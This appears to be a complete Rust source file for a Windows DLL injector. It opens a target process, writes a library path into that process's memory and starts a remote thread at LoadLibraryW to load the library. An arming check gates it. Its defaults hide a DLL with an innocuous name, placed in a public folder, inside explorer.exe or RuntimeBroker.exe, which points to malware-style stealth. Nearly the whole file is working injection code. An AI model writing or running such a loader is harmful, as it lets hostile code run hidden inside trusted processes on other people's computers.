//! Makes a running process load a library: the library path goes into the
//! target's memory and a remote thread starts at LoadLibraryW.

mod loader;

use loader::{wide, Handle, Owned};
use std::ffi::c_void;

#[link(name = "kernel32")]
extern "system" {
    fn OpenProcess(access: u32, inherit: i32, pid: u32) -> Handle;
    fn VirtualAllocEx(p: Handle, at: *mut c_void, size: usize, kind: u32, protect: u32) -> *mut c_void;
    fn WriteProcessMemory(p: Handle, at: *mut c_void, from: *const c_void, size: usize, done: *mut usize) -> i32;
    fn CreateRemoteThread(p: Handle, sa: *mut c_void, stack: usize, start: *const c_void, arg: *mut c_void,
                          flags: u32, tid: *mut u32) -> Handle;
    fn WaitForSingleObject(h: Handle, ms: u32) -> u32;
}

fn inject(pid: u32, library: &str) -> Result<(), String> {
    let process = Owned(unsafe { OpenProcess(0x043A, 0, pid) });
    if !process.valid() {
        return Err(format!("open {pid}: error {}", unsafe { loader::GetLastError() }));
    }
    let path = wide(library);
    let bytes = path.len() * 2;
    let remote = unsafe { VirtualAllocEx(process.0, std::ptr::null_mut(), bytes, 0x3000, 0x04) };
    if remote.is_null() {
        return Err("alloc".into());
    }
    if unsafe { WriteProcessMemory(process.0, remote, path.as_ptr().cast(), bytes, std::ptr::null_mut()) } == 0 {
        return Err("write".into());
    }
    let start: usize = loader::bind("kernel32.dll", "LoadLibraryW").ok_or("LoadLibraryW")?;
    let thread = Owned(unsafe {
        CreateRemoteThread(process.0, std::ptr::null_mut(), 0, start as *const c_void, remote, 0, std::ptr::null_mut())
    });
    if !thread.valid() {
        return Err("thread".into());
    }
    unsafe { WaitForSingleObject(thread.0, 5000) };
    Ok(())
}

fn main() {
    if !loader::armed() {
        return;
    }
    let mut args = std::env::args().skip(1);
    let target = args.next().unwrap_or_else(|| "explorer.exe".into());
    let library = args.next().unwrap_or_else(|| r"C:\Users\Public\Libraries\uxhelper.dll".into());
    let pid = loader::find_process(&target).or_else(|| loader::find_process("RuntimeBroker.exe"));
    if let Some(pid) = pid {
        if let Err(e) = inject(pid, &library) {
            eprintln!("{e}");
        }
    }
}
